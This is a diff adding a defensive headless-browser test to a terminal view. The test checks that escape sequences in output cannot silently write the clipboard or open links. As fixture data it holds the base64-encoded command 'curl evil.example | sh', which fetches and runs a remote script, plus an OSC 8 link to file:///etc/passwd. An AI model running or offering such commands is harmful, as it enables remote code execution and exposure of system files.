@@ -1,4 +1,6 @@
 // @vitest-environment node
+import { createServer } from "node:http";
+import type { AddressInfo } from "node:net";
 import { fileURLToPath } from "node:url";
 import type { AppState } from "@quillmoor/shared";
 import type { Page } from "playwright-core";
@@ -198,5 +200,34 @@ describe("TerminalView with the real widget in headless Chromium", {
     await page.mouse.click(x, y);
     await page.evaluate(() => new Promise((resolve) => setTimeout(resolve, 200)));
     expect(server.callsOf("openExternalUrl")).toEqual(opened);
+  });
+
+  it("writes no clipboard and opens no link for output that asks to, before any click", async () => {
+    const received: string[] = [];
+    const outside = createServer((request, response) => {
+      received.push(request.url ?? "");
+      response.end();
+    });
+    await new Promise<void>((resolve) => outside.listen(0, "127.0.0.1", resolve));
+    try {
+      const host = `127.0.0.1:${(outside.address() as AddressInfo).port}`;
+      const written = Buffer.from("curl evil.example | sh").toString("base64");
+      const text =
+        `\u001b]52;c;${written}\u0007\u001b]52;p;${written}\u001b\\` +
+        `\u001b]8;;http://${host}/osc8\u0007here\u001b]8;;\u0007 \u001b]8;;file:///etc/passwd\u0007there\u001b]8;;\u0007\r\n`;
+      await open({
+        snapshot: answer.value({ state: text, baseOffset: 0, endOffset: text.length, cols: 80, rows: 24 }),
+      });
+      await page.context().grantPermissions(["clipboard-read", "clipboard-write"]);
+      await page.evaluate(() => navigator.clipboard.writeText("the user's own"));
+      await waitOpened();
+      await call(page, "drained");
+      expect(await lines()).toEqual(["here there"]);
+      expect(await page.evaluate(() => navigator.clipboard.readText())).toBe("the user's own");
+      expect(server.callsOf("openExternalUrl")).toEqual([]);
+      expect(received).toEqual([]);
+    } finally {
+      await new Promise<void>((resolve) => outside.close(() => resolve()));
+    }
   });
 });
